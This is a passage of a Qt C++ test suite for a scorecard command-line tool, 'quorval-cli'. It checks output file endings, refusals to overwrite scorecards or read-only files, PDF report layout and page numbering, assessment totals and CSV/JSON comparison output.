    // Checked after every row: whenever the node exists, it must still be a character device.
    if (::stat(QFile::encodeName(device).constData(), &status) == 0)
        QVERIFY(S_ISCHR(status.st_mode));
}

void TestCli::outputEndings_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("refusal"); // empty when the ending is accepted

    // The report's arguments up to -o; each report row appends its output's name.
    const QStringList report{"report", "good.sc", "--section", "summary", "--dpi", "72", "-o"};
    const QByteArray picture = "quorval-cli diagram: the picture must end in .png or .bmp";
    const QByteArray table =
        "quorval-cli compare: the output must end in .png, .bmp, .pdf, .csv, .json or .xlsx";
    const QByteArray chart =
        "quorval-cli trend: the output must end in .png, .svg, .pdf, .csv or .xlsx";

    // Rows with an empty refusal expect the output to be written; the others expect exit 2 and no
    // file.
    QTest::newRow("diagram: .png")
        << QStringList{"diagram", "good.sc", "-o", "end.png"} << QByteArray();
    QTest::newRow("diagram: .BMP")
        << QStringList{"diagram", "good.sc", "-o", "end.BMP"} << QByteArray();
    QTest::newRow("diagram: .svg refused")
        << QStringList{"diagram", "good.sc", "-o", "end.svg"} << picture;
    QTest::newRow("diagram: .sc refused")
        << QStringList{"diagram", "good.sc", "-o", "end.sc"} << picture;
    QTest::newRow("diagram: a typo refused")
        << QStringList{"diagram", "good.sc", "-o", "end.pgn"} << picture;
    QTest::newRow("diagram: no ending refused")
        << QStringList{"diagram", "good.sc", "-o", "end"} << picture;
    QTest::newRow("diagram: .png inside the name only refused")
        << QStringList{"diagram", "good.sc", "-o", "end.png.txt"} << picture;
    QTest::newRow("report: .pdf") << report + QStringList{"end.pdf"} << QByteArray();
    QTest::newRow("report: .png refused")
        << report + QStringList{"report.png"}
        << QByteArray("quorval-cli report: the report must end in .pdf");
    QTest::newRow("report: .sc refused")
        << report + QStringList{"report.sc"}
        << QByteArray("quorval-cli report: the report must end in .pdf");
    QTest::newRow("compare: .csv")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "end.csv"} << QByteArray();
    QTest::newRow("compare: .json")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "end.json"} << QByteArray();
    QTest::newRow("compare: .bmp")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "cmp.bmp"} << QByteArray();
    QTest::newRow("compare: .sc refused")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "compare.sc"} << table;
    QTest::newRow("trend: .svg") << QStringList{"trend", "e1.sc", "e2.sc", "-o", "end.svg"}
                                 << QByteArray();
    QTest::newRow("trend: .PDF") << QStringList{"trend", "e1.sc", "e2.sc", "-o", "trend.PDF"}
                                 << QByteArray();
    QTest::newRow("trend: .sc refused")
        << QStringList{"trend", "e1.sc", "e2.sc", "-o", "trend.sc"} << chart;
}

// Each command writes only the kinds of file it names; any other ending is
// wrong usage and nothing is written (a picture was once written under any
// name as a bitmap).
void TestCli::outputEndings()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, refusal);

    // The output's name is the word after -o.
    const QString output = arguments.at(arguments.indexOf(QStringLiteral("-o")) + 1);
    const Run result = run(arguments);
    if (refusal.isEmpty()) {
        QCOMPARE(result.err, QByteArray());
        QCOMPARE(result.exitCode, 0);
        // An accepted ending must leave a non-empty file.
        QVERIFY(QFileInfo(path(output)).size() > 0);
    } else {
        QCOMPARE(result.exitCode, 2);
        // The refusal, then the hint naming the row's own command.
        QCOMPARE(result.err, refusal + "\nTry 'quorval-cli " + arguments.first().toUtf8() +
                                 " --help' for more information.\n");
        QVERIFY(!QFileInfo::exists(path(output)));
    }
}

void TestCli::outputNeverReplacesTheScorecard_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("firstError");

    // keep-hard.png is a hard link, the same file under a name and ending of its own. The refusal
    // must still name keep.sc.
    QTest::newRow("diagram, through a hard link")
        << QStringList{"diagram", "keep.sc", "-o", "keep-hard.png"}
        << QByteArray("quorval-cli diagram: the output would replace the "
                      "scorecard file keep.sc itself");
    // "./keep-link.pdf" spells the link's path differently from the names the rows use elsewhere.
    QTest::newRow("report by another path")
        << QStringList{"report", "keep.sc", "--section", "all", "-o", "./keep-link.pdf"}
        << QByteArray("quorval-cli report: the output would replace the scorecard file keep.sc "
                      "itself");
    QTest::newRow("compare, the later file through a link")
        << QStringList{"compare", "e1.sc", "keep.sc", "-o", "keep-link.png"}
        << QByteArray("quorval-cli compare: the output would replace the scorecard file keep.sc "
                      "itself");
    QTest::newRow("trend, one of the files through a link")
        << QStringList{"trend", "e1.sc", "keep.sc", "-o", "keep-link.svg"}
        << QByteArray("quorval-cli trend: the output would replace the scorecard file keep.sc "
                      "itself");
}

void TestCli::outputNeverReplacesTheScorecard()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, firstError);

    // keep.sc is rewritten each row so its bytes are known. Links left from an earlier row make
    // QFile::link and ::link fail, and the old links, to the same keep.sc, stay.
    const QByteArray bytes = bigFile().bytes();
    write(QStringLiteral("keep.sc"), bytes);
    for (const char *link : {"keep-link.png", "keep-link.svg", "keep-link.pdf"})
        QFile::link(QStringLiteral("keep.sc"), path(QLatin1String(link)));
    ::link(QFile::encodeName(path(QStringLiteral("keep.sc"))).constData(),
           QFile::encodeName(path(QStringLiteral("keep-hard.png"))).constData());
    const Run result = run(arguments);
    // Replacing its own input is wrong usage (exit 2), unlike a refused output, which exits 1.
    QCOMPARE(result.exitCode, 2);
    QCOMPARE(result.err.split('\n').first(), firstError);
    QFile kept(path(QStringLiteral("keep.sc")));
    QVERIFY(kept.open(QIODevice::ReadOnly));
    // keep.sc must hold the same bytes after the refusal.
    QCOMPARE(kept.readAll(), bytes);
}

void TestCli::outputNeverReplacesAnExistingScorecard_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("existing"); // the bytes of the output before the run
    QTest::addColumn<bool>("readOnly");
    QTest::addColumn<QByteArray>("errors"); // empty when the output is to be replaced

    const QByteArray scorecard = bigFile().bytes();
    ScFile damaged = bigFile();
    damaged.points[5] = "x";
    // Larger than the reader takes, as another program could make it: still
    // someone's work.
    ScFile large = bigFile();
    // 1,100,000 bytes of comment, more than 1 MiB (1,048,576). The reader takes no such file, yet
    // the output must still be recognised as a scorecard.
    large.comments[0] = QByteArray(1100 * 1000, 'c');
    QByteArray lineFeeds = smallFile().bytes();
    // The small scorecard with plain LF line ends; it still counts as a scorecard.
    lineFeeds.replace("\r\n", "\n");
    const QByteArray never = ": it is a scorecard file; an output never replaces one\n";

    QTest::newRow("diagram over a scorecard named .png")
        << QStringList{"diagram", "good.sc", "-o", "kept.png"} << scorecard << false
        << "kept.png" + never;
    QTest::newRow("report over a small scorecard named .pdf")
        << QStringList{"report", "good.sc", "--section", "all", "-o", "kept.pdf"}
        << smallFile().bytes() << false << "kept.pdf" + never;
    QTest::newRow("compare table over a scorecard with plain line feeds")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "kept.csv"} << lineFeeds << false
        << "kept.csv" + never;
    QTest::newRow("compare picture over a scorecard the reader refuses")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "kept.bmp"} << damaged.bytes() << false
        << "kept.bmp" + never;
    QTest::newRow("trend chart over a scorecard larger than 1 MiB")
        << QStringList{"trend", "e1.sc", "e2.sc", "-o", "kept.svg"} << large.bytes() << false
        << "kept.svg" + never;
    QTest::newRow("diagram over a read-only file")
        << QStringList{"diagram", "good.sc", "-o", "readonly.png"} << QByteArray("mine\n") << true
        << QByteArray("readonly.png: the file is read-only\n");
    QTest::newRow("compare table over a read-only file")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "readonly.json"} << QByteArray("{}\n")
        << true << QByteArray("readonly.json: the file is read-only\n");
    QTest::newRow("trend PDF over a read-only file")
        << QStringList{"trend", "e1.sc", "e2.sc", "-o", "readonly.pdf"} << QByteArray("%PDF\n")
        << true << QByteArray("readonly.pdf: the file is read-only\n");
    // What the tool wrote before is written again.
    QTest::newRow("an earlier picture is replaced")
        << QStringList{"diagram", "good.sc", "-o", "earlier.png"}
        << QByteArray("\x89PNG\r\n\x1a\nold") << false << QByteArray();
    QTest::newRow("an earlier table is replaced")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "earlier.csv"}
        << QByteArray("item,description,max,earlier,later,change\r\n1,x,4,,,\r\n") << false
        << QByteArray();
    // A second line that begins with a variant name but has more on it does not make a scorecard,
    // so the output replaces the file.
    QTest::newRow("a second line that only starts like a variant")
        << QStringList{"trend", "e1.sc", "e2.sc", "-o", "earlier.svg"}
        << QByteArray("<?xml?>\nBigMunicipality and more\n") << false << QByteArray();
}

// No command replaces an existing file that holds a scorecard, nor a
// read-only one: exit 1 naming it, its bytes untouched.
void TestCli::outputNeverReplacesAnExistingScorecard()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, existing);
    QFETCH(bool, readOnly);
    QFETCH(QByteArray, errors);

    const QString output = arguments.at(arguments.indexOf(QStringLiteral("-o")) + 1);
    // Removing first lets write() make the file again even if an earlier run left it read-only.
    QFile::remove(path(output));
    write(output, existing);
    if (readOnly)
        QVERIFY(QFile::setPermissions(path(output),
                                      QFile::ReadOwner | QFile::ReadGroup | QFile::ReadOther));
    const Run result = run(arguments);
    QCOMPARE(result.err, errors);
    QCOMPARE(result.out, QByteArray());
    if (errors.isEmpty()) {
        QCOMPARE(result.exitCode, 0);
        // On success the old bytes must be gone.
        QVERIFY(contents(output) != existing);
    } else {
        QCOMPARE(result.exitCode, 1);
        // On a refusal the old bytes must be untouched.
        QCOMPARE(contents(output), existing);
    }
}

void TestCli::report_data()
{
    QTest::addColumn<QString>("file");
    QTest::addColumn<QStringList>("options");

    // The three resolutions of these rows: the default with no --dpi, then 150 and 300.
    QTest::newRow("big file at the default 600 dpi") << "good.sc" << QStringList();
    QTest::newRow("stale file at 150 dpi") << "stale.sc" << QStringList{"--dpi", "150"};
    QTest::newRow("small file at 300 dpi") << "small.sc" << QStringList{"--dpi", "300"};
}

void TestCli::report()
{
    QFETCH(QString, file);
    QFETCH(QStringList, options);

    // Each section alone, then all three: they must follow one another, each
    // on new pages, the summary on landscape pages and the others portrait.
    const QStringList sections{"indicators", "summary", "breakdown", "all"};
    for (const QString &section : sections) {
        // Each output is named file-section.pdf, so the page sizes can be read back below.
        const QString output = file + QLatin1Char('-') + section + QStringLiteral(".pdf");
        const Run result =
            run(QStringList{"report", file, "--section", section, "-o", output} + options);
        QCOMPARE(result.exitCode, 0);
        QCOMPARE(result.out, QByteArray());
        QFile pdf(path(output));
        QVERIFY(pdf.open(QIODevice::ReadOnly));
        QCOMPARE(pdf.read(4), QByteArray("%PDF"));
    }

    const QString pdfinfo = QStandardPaths::findExecutable(QStringLiteral("pdfinfo"));
    if (pdfinfo.isEmpty())
        QSKIP("pdfinfo is not installed; the page counts are not checked");
    QList<QSizeF> expected;
    // The first three sections alone; "all" must hold their pages in that order, page for page.
    for (const QString &section : sections.mid(0, 3)) {
        const QList<QSizeF> pages = pdfPageSizes(pdfinfo, path(file + '-' + section + ".pdf"));
        QVERIFY2(!pages.isEmpty(), qPrintable(section));
        for (const QSizeF &page : pages) {
            // A landscape page is wider than it is high; only the summary's pages may be.
            const bool landscape = page.width() > page.height();
            QCOMPARE(landscape, section == QLatin1String("summary"));
        }
        expected += pages;
    }
    // The "all" report's page sizes must equal the three sections' pages strung together.
    QCOMPARE(pdfPageSizes(pdfinfo, path(file + "-all.pdf")), expected);
}

void TestCli::reportTitleAndPageNumbers_data()
{
    QTest::addColumn<QString>("section");
    QTest::addColumn<QString>("title");

    // The title is the trimmed provider, the year and the sections held, as pdfinfo shows it.
    QTest::newRow("one section") << "summary"
                                 << "Exampleton 2009/10 - Summary";
    QTest::newRow("all three sections") << "all"
                                        << "Exampleton 2009/10 - Indicators, Summary, Breakdown";
    QTest::newRow("the whole assessment") << "assessment"
                                          << "Exampleton 2009/10 - Assessment";
}

// The PDF is titled after the provider, the year and what it holds, and its
// pages are numbered through, whatever sections it holds.
void TestCli::reportTitleAndPageNumbers()
{
    QFETCH(QString, section);
    QFETCH(QString, title);
    const QString pdfinfo = QStandardPaths::findExecutable(QStringLiteral("pdfinfo"));
    if (pdfinfo.isEmpty() || QStandardPaths::findExecutable(QStringLiteral("pdftotext")).isEmpty())
        QSKIP("pdfinfo and pdftotext (poppler-utils) are not installed");

    const QString output = QStringLiteral("titled-%1.pdf").arg(section);
    const Run result = run({"report", "good.sc", "--section", section, "-o", output});
    QCOMPARE(result.exitCode, 0);

    QProcess info;
    info.start(pdfinfo, {path(output)});
    QVERIFY(info.waitForFinished(60000));
    QString shownTitle;
    // The Title line of pdfinfo; mid(6) drops "Title:" and trimmed() the padding after it.
    for (const QString &line : QString::fromUtf8(info.readAllStandardOutput()).split('\n')) {
        if (line.startsWith(QLatin1String("Title:")))
            shownTitle = line.mid(6).trimmed();
    }
    QCOMPARE(shownTitle, title);

    const QList<PdfWord> words = pdfWordsOf(output);
    QList<int> numbers;
    // A "Page" word followed on the same page by a positive number records that number.
    for (qsizetype i = 0; i + 1 < words.size(); ++i) {
        if (words[i].text == QLatin1String("Page") && words[i + 1].page == words[i].page &&
            words[i + 1].text.toInt() > 0)
            numbers.append(words[i + 1].text.toInt());
    }
    QVERIFY(!numbers.isEmpty());
    QList<int> through;
    // Comparing with 1, 2, ... up to the last page means exactly one such pair on each page, in
    // order. words is not empty here, since numbers was found.
    for (int page = 1; page <= words.last().page; ++page)
        through.append(page);
    QCOMPARE(numbers, through);
}

void TestCli::assessmentPointsAboveTheMaximum_data()
{
    QTest::addColumn<int>("item13Option"); // the others all have their best option
    QTest::addColumn<QString>("total");
    QTest::addColumn<QString>("item13Points");
    QTest::addColumn<QString>("totalRow");

    // Every other item is at its best, so the total is the full 100 plus the one point item 13
    // gains above its maximum.
    QTest::newRow("item 13 at 4, above its maximum of 3")
        << 1 << "Total: 101 of 100 points (item 13 counts 1 point above its maximum)"
        << "4 / 3*"
        << "Total 101 / 100* * Item 13 counts 1 point above its maximum; the points count "
           "as chosen.";
    QTest::newRow("item 13 at its maximum") << 2 << "Total: 100 of 100 points"
                                            << "3 / 3 "
                                            << "Total 100 / 100 ";
}

// The small scorecard's item 13 offers 4 points at a maximum of 3. The
// assessment report shows such points and counts them as chosen, marks them
// and says why the total passes its maximum, and offers no next step to an
// item at or above its maximum.
void TestCli::assessmentPointsAboveTheMaximum()
{
    QFETCH(int, item13Option);
    QFETCH(QString, total);
    QFETCH(QString, item13Points);
    QFETCH(QString, totalRow);
    if (QStandardPaths::findExecutable(QStringLiteral("pdftotext")).isEmpty())
        QSKIP("pdftotext is not installed");

    const Catalogue &catalogue = smallMunicipalityCatalogue();
    ScFile file = smallFile();
    for (int item = 1; item <= 22; ++item) {
        // The points line gets the catalogue's own points for the option. The small file's lines
        // agree with its ticks and are kept.
        const int option = item == 13 ? item13Option : 1;
        file.choose(item, option,
                    catalogue.items[std::size_t(item - 1)].options[std::size_t(option - 1)].points);
    }
    write(QStringLiteral("above.sc"), file.bytes());
    const QString output = QStringLiteral("above-%1.pdf").arg(item13Option);
    const Run result = run({"report", "above.sc", "--section", "assessment", "-o", output});
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(result.exitCode, 0);
    const QString text = joinedText(pdfWordsOf(output));

    QVERIFY2(text.contains(total + QLatin1Char(' ')), qPrintable(text));
    // The item's row is searched in the 400 characters after its number and description; "*" marks
    // points above the maximum.
    const QString item13 = QStringLiteral(" 13 Pressure Management");
    const qsizetype row = text.indexOf(item13);
    QVERIFY(row > 0);
    QVERIFY2(text.mid(row, 400).contains(QLatin1Char(' ') + item13Points),
             qPrintable(text.mid(row, 400)));
    QVERIFY2(text.contains(totalRow), qPrintable(text));
    // The next-steps section runs from its heading to the end. Item 13 must not appear there,
    // being above its maximum.
    const QString steps = text.mid(text.indexOf(QStringLiteral("Next steps")));
    QVERIFY2(steps.contains(QStringLiteral("Every answered item has its maximum.")),
             qPrintable(steps));
    QVERIFY(!steps.contains(item13));
}

void TestCli::reportFailures_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QByteArray>("firstError");

    // In every row the first line of standard error carries the reason.
    QTest::newRow("refused file")
        << QStringList{"report", "bad.sc", "--section", "all", "-o", "bad.pdf"} << 1
        << QByteArray("bad.sc: line 15: ''x'' is not a valid integer value");
    QTest::newRow("no section") << QStringList{"report", "good.sc", "-o", "nosection.pdf"} << 2
                                << QByteArray("quorval-cli report: no section given (--section "
                                              "indicators|summary|breakdown|assessment|all)");
    QTest::newRow("unknown section")
        << QStringList{"report", "good.sc", "--section", "cover", "-o", "cover.pdf"} << 2
        << QByteArray("quorval-cli report: unknown section 'cover': use indicators, summary, "
                      "breakdown, assessment or all");
    QTest::newRow("resolution not a number")
        << QStringList{"report", "good.sc", "--section", "all", "--dpi", "high", "-o", "high.pdf"}
        << 2
        << QByteArray("quorval-cli report: the resolution must be a whole number from 72 to 4800, "
                      "not 'high'");
    QTest::newRow("resolution zero")
        << QStringList{"report", "good.sc", "--section", "all", "--dpi", "0", "-o", "zero.pdf"} << 2
        << QByteArray("quorval-cli report: the resolution must be a whole number from 72 to 4800, "
                      "not '0'");
    QTest::newRow("no output") << QStringList{"report", "good.sc", "--section", "all"} << 2
                               << QByteArray("quorval-cli report: no output file given (-o OUT)");
    QTest::newRow("onto a named pipe")
        << QStringList{"report", "good.sc", "--section", "summary", "-o", "pipe.pdf"} << 1
        << QByteArray("pipe.pdf: it is not a regular file");
}

void TestCli::reportFailures()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(QByteArray, firstError);

    const Run result = run(arguments);
    QCOMPARE(result.exitCode, exitCode);
    QCOMPARE(result.err.split('\n').first(), firstError);
    // Nothing is written; a pipe that was there stays a pipe.
    const QString output = arguments.value(arguments.indexOf(QStringLiteral("-o")) + 1);
    // The pipe exists before the run; it must still not be a regular file. For other outputs
    // nothing may exist at all.
    if (output == QLatin1String("pipe.pdf"))
        QVERIFY(!QFileInfo(path(output)).isFile());
    else if (arguments.contains(QStringLiteral("-o")))
        QVERIFY(!QFile::exists(path(output)));
}

void TestCli::helpAndVersion_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QByteArray>("outputStart");
    QTest::addColumn<QByteArray>("errorStart");

    // --version prints the tool's name and ProgramVersionText, the same version that starts every
    // test scorecard.
    QTest::newRow("version") << QStringList{"--version"} << 0
                             << (QByteArray("quorval-cli ") + ProgramVersionText + "\n")
                             << QByteArray();
    QTest::newRow("help") << QStringList{"--help"} << 0
                          << QByteArray("Usage: quorval-cli [options] COMMAND [ARGS...]\n")
                          << QByteArray();
    QTest::newRow("help of a command")
        << QStringList{"summary", "--help"} << 0
        << QByteArray("Usage: quorval-cli summary [options] FILE...\n") << QByteArray();
    QTest::newRow("help of the report")
        << QStringList{"report", "-h"} << 0
        << QByteArray("Usage: quorval-cli report [options] FILE --section SECTION -o OUT.pdf\n")
        << QByteArray();
    QTest::newRow("no command") << QStringList() << 2 << QByteArray()
                                << QByteArray("quorval-cli: no command given\n");
    QTest::newRow("unknown command") << QStringList{"convert", "good.sc"} << 2 << QByteArray()
                                     << QByteArray("quorval-cli: unknown command 'convert'\n");
}

void TestCli::helpAndVersion()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(QByteArray, outputStart);
    QFETCH(QByteArray, errorStart);

    const Run result = run(arguments);
    QCOMPARE(result.exitCode, exitCode);
    // Prefixes are compared. When a prefix is empty, that stream must be empty as a whole.
    QCOMPARE(result.out.left(outputStart.size()), outputStart);
    QCOMPARE(result.err.left(errorStart.size()), errorStart);
    if (outputStart.isEmpty())
        QCOMPARE(result.out, QByteArray());
    if (errorStart.isEmpty())
        QCOMPARE(result.err, QByteArray());
}

QList<PdfWord> TestCli::pdfWordsOf(const QString &name) const
{
    // Looked up anew on each call; an empty result means no words, never an error.
    const QString pdftotext = QStandardPaths::findExecutable(QStringLiteral("pdftotext"));
    if (pdftotext.isEmpty())
        return {};
    return pdfWords(pdftotext, path(name));
}

void TestCli::assessmentReport()
{
    if (QStandardPaths::findExecutable(QStringLiteral("pdftotext")).isEmpty())
        QSKIP("pdftotext is not installed");
    // Every item answered but 4, 8 and 23; item 6 with its worst option (an
    // answer worth 0); item 5 with a comment far longer than a page.
    ScFile file = bigFile();
    // 1 + item % 4 cycles options 2, 3, 4, 1 for items 1, 2, 3, 4, and so on; item 6 takes option
    // 5. The points lines stay 0, so the report's points come from the ticks, as a big file's do.
    for (int item = 1; item <= 25; ++item) {
        if (item != 4 && item != 8 && item != 23)
            file.choose(item, item == 6 ? 5 : 1 + item % 4, 0);
    }
    QList<QByteArray> sentences;
    // 120 sentences of about 50 characters each make a comment longer than one page.
    for (int i = 1; i <= 120; ++i)
        sentences.append("Sentence " + QByteArray::number(i) + " of the long remark on billing.");
    file.comments[4] = sentences.join(' ');
    write(QStringLiteral("assess.sc"), file.bytes());

    const Run result =
        run({"report", "assess.sc", "--section", "assessment", "-o", "assessment.pdf"});
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(result.exitCode, 0);
    const QList<PdfWord> words = pdfWordsOf(QStringLiteral("assessment.pdf"));
    const QString text = joinedText(words);

    QVERIFY(text.contains(QStringLiteral("Not answered: 4, 8, 23 ")));
    QVERIFY(text.contains(QStringLiteral("Assessor: A. N. Assessor Telephone: 012 345 6789 "
                                         "Fax: E-mail: assessor@example.org")));
    const Catalogue &catalogue = bigMunicipalityCatalogue();
    int total = 0;
    for (int item = 1; item <= 25; ++item) {
        const CatalogueItem &entry = catalogue.items[std::size_t(item - 1)];
        const bool answered = item != 4 && item != 8 && item != 23;
        const int option = item == 6 ? 5 : 1 + item % 4;
        // The expected row: number, trimmed description, option text or "No answer", then points
        // out of 4. An unanswered item gives 0 points.
        const QString answer =
            answered ? QString::fromLatin1(entry.options[std::size_t(option - 1)].text)
                     : QStringLiteral("No answer");
        const int points = answered ? entry.options[std::size_t(option - 1)].points : 0;
        total += points;
        // arg(a, b) fills %2 and %3 at once, and the last arg fills %4 with the points.
        const QString row = QStringLiteral("%1 %2 %3 %4 / 4")
                                .arg(item)
                                .arg(QLatin1String(entry.description).trimmed(), answer)
                                .arg(points);
        QVERIFY2(text.contains(row), qPrintable(row));
    }
    // The total is summed from the catalogue's points for the same choices, so it matches the rows
    // above.
    QVERIFY(text.contains(QStringLiteral("Total: %1 of 100 points").arg(total)));

    // Nothing crosses the footer rule, 0.75 inch above the bottom of the
    // page; the long remark goes on over the page break.
    const double footerRule = (11.69 - 0.75) * 72.0;
    int firstPage = 0;
    int lastPage = 0;
    for (const PdfWord &word : words) {
        // A word passes if it ends above the rule, with half a point of slack, or starts below it
        // in the footer; a word straddling the rule fails.
        QVERIFY2(word.box.bottom() <= footerRule + 0.5 || word.box.top() >= footerRule,
                 qPrintable(QStringLiteral("page %1: '%2' from %3 to %4")
                                .arg(word.page)
                                .arg(word.text)
                                .arg(word.box.top())
                                .arg(word.box.bottom())));
        // Records the first and last pages on which the word "remark" appears.
        if (word.text == QLatin1String("remark")) {
            firstPage = firstPage ? firstPage : word.page;
            lastPage = word.page;
        }
    }
    QVERIFY2(lastPage > firstPage,
             qPrintable(QStringLiteral("remark on pages %1 to %2").arg(firstPage).arg(lastPage)));
    QVERIFY(text.contains(QStringLiteral("Sentence 1 of the long remark")));
    QVERIFY(text.contains(QStringLiteral("Sentence 120 of the long remark on billing.")));
    // Every page carries the frame with its own number.
    for (int page = 1; page <= words.last().page; ++page)
        QVERIFY2(text.contains(QStringLiteral("Page %1 Date printed").arg(page)),
                 qPrintable(QString::number(page)));
}

void TestCli::assessmentNextStepsByGain()
{
    if (QStandardPaths::findExecutable(QStringLiteral("pdftotext")).isEmpty())
        QSKIP("pdftotext is not installed");
    // Small items, other points per option: item 1's worst option (0) is two
    // points short of the next (2), item 9's fourth (1) two short of its
    // third (3), item 2's second (4) one short of the best; items 3 and 13
    // stand at their maximum (item 13's maximum is 3 although its first
    // option is worth 4).
    ScFile file = smallFile();
    // Total 4 + 1 + 0 + 5 + 3 = 13, the figure the report's total must show.
    file.choose(2, 2, 4);
    file.choose(9, 4, 1);
    file.choose(1, 5, 0);
    file.choose(3, 1, 5);
    file.choose(13, 2, 3);
    write(QStringLiteral("steps.sc"), file.bytes());

    const Run result = run({"report", "steps.sc", "--section", "assessment", "-o", "steps.pdf"});
    QCOMPARE(result.exitCode, 0);
    const QString text = joinedText(pdfWordsOf(QStringLiteral("steps.pdf")));
    const qsizetype heading = text.indexOf(QStringLiteral("Next steps"));
    QVERIFY(heading > 0);
    const QString steps = text.mid(heading);

    const Catalogue &catalogue = smallMunicipalityCatalogue();
    // Builds "item description option +gain" as the steps list prints it. The option is the one to
    // choose next, counted from 1.
    const auto step = [&](int item, int option, int gain) {
        const CatalogueItem &entry = catalogue.items[std::size_t(item - 1)];
        return QStringLiteral("%1 %2 %3 +%4")
            .arg(item)
            .arg(QLatin1String(entry.description).trimmed(),
                 QLatin1String(entry.options[std::size_t(option - 1)].text))
            .arg(gain);
    };
    // Largest gain first: items 1 and 9 gain 2 each and come in item order, then item 2 with 1. A
    // missing step gives -1 and fails the first test.
    const QList<qsizetype> places{steps.indexOf(step(1, 4, 2)), steps.indexOf(step(9, 3, 2)),
                                  steps.indexOf(step(2, 1, 1))};
    QVERIFY2(places.at(0) > 0 && places.at(0) < places.at(1) && places.at(1) < places.at(2),
             qPrintable(steps));
    // Items 3 and 13 stand at their maximum, so no step names them.
    QVERIFY(!steps.contains(QStringLiteral(" 3 Consumer Metering System")));
    QVERIFY(!steps.contains(QStringLiteral(" 13 Pressure Management")));
    QVERIFY(text.contains(QStringLiteral("Total: 13 of 100 points")));
}

void TestCli::compareCsv_data()
{
    QTest::addColumn<QStringList>("files");
    QTest::addColumn<int>("rows");
    QTest::addColumn<QList<QByteArray>>("lines");

    // Items, then total, four categories and the answered count: 25 + 6 rows. Unanswered sides are
    // empty, and a change with an empty side is empty.
    QTest::newRow("big: new answer, unanswered items, a category that fell")
        << QStringList{"e1.sc", "e2.sc"} << 25 + 6
        << QList<QByteArray>{
               "1,Development of Standard Water Balance,4,4,4,0",
               "2,Pressurised Supply to all consumers 100% of time,4,3,4,+1",
               "4,\"Non Residential Meters (Commercial, Industrial and Institutional)\",4,,3,",
               "5,Effective Billing System including Informative Billing,4,,,",
               "19,Regulations and Bylaws,4,4,2,-2",
               "total,Total,100,18,25,+7",
               "financial,Financial,4.00,0.50,0.80,+0.30",
               "technical,Technical,4.00,0.29,0.57,+0.28",
               "institutional,Institutional,4.00,2.67,2.00,-0.67",
               "social,Social,4.00,0.40,1.40,+1.00",
               "answered,Items answered,25,6,8,+2"};
    // Equal totals show a change of 0 with no sign. Item 21, unanswered in both, has empty sides
    // and change.
    QTest::newRow("small: other maxima, 22 items")
        << QStringList{"s1.sc", "s2.sc"} << 22 + 6
        << QList<QByteArray>{
               "1,Development of Standard Water Balance,5,5,4,-1",
               "22,Retrofit Internal Plumbing in Public Buildings & Indigent Properties,3,2,3,+1",
               "21,Rainwater Harvesting,2,,,", "total,Total,100,7,7,0",
               "answered,Items answered,22,2,2,0"};
    // Comparing a file with itself: whole changes show "0", category changes "0.00".
    QTest::newRow("the same file twice: no change anywhere")
        << QStringList{"e1.sc", "e1.sc"} << 25 + 6
        << QList<QByteArray>{"2,Pressurised Supply to all consumers 100% of time,4,3,3,0",
                             "institutional,Institutional,4.00,2.67,2.67,0.00"};
}

void TestCli::compareCsv()
{
    QFETCH(QStringList, files);
    QFETCH(int, rows);
    QFETCH(QList<QByteArray>, lines);

    const Run result = run(QStringList{"compare"} + files);
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(result.exitCode, 0);
    QList<QByteArray> out = result.out.split('\n');
    // Every line ends in CR LF, so splitting on LF leaves an empty last entry.
    QCOMPARE(out.takeLast(), QByteArray()); // every line ends in CR LF
    QCOMPARE(out.size(), 1 + rows);
    QCOMPARE(out.first(), QByteArray("item,description,max,earlier,later,change\r"));
    // Each expected line appears exactly once; a repeated row would fail.
    for (const QByteArray &line : lines)
        QVERIFY2(out.count(line + '\r') == 1, line.constData());
}

void TestCli::compareJson()
{
    const Run result = run({"compare", "--format", "json", "e1.sc", "e2.sc"});
    QCOMPARE(result.exitCode, 0);
    QJsonParseError error;
    // The object is taken even from invalid input; the error check below catches that case.
    const QJsonObject object = QJsonDocument::fromJson(result.out, &error).object();
    QCOMPARE(error.errorString(), QJsonParseError().errorString());
    QCOMPARE(object.value("earlier").toObject().value("year").toString(),
             QStringLiteral("2009/10"));
    QCOMPARE(object.value("later").toObject().value("file").toString(), QStringLiteral("e2.sc"));
    const QJsonArray items = object.value("items").toArray();
    QCOMPARE(items.size(), 25);
    const QJsonObject item4 = items.at(3).toObject();
    QCOMPARE(item4.value("item").toInt(), 4);
    // Item 4 was unanswered earlier, so earlier and change are null while later is 3.
    QVERIFY(item4.value("earlier").isNull());
    QCOMPARE(item4.value("later").toInt(), 3);
    QVERIFY(item4.value("change").isNull());
    // at(18) is item 19, which fell from 4 to 2.
    QCOMPARE(items.at(18).toObject().value("change").toInt(), -2);
    // 2.00 - 2.67 gives -0.67 in two decimals.
    QCOMPARE(object.value("institutional").toObject().value("change").toDouble(), -0.67);
    QCOMPARE(object.value("total").toObject().value("change").toInt(), 7);
    QCOMPARE(object.value("answered").toObject().value("later").toInt(), 8);
}

void TestCli::compareDiagram()
{
    const Run result = run({"compare", "e1.sc", "e2.sc", "-o", "both.png"});
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(result.exitCode, 0);
    const QImage image =
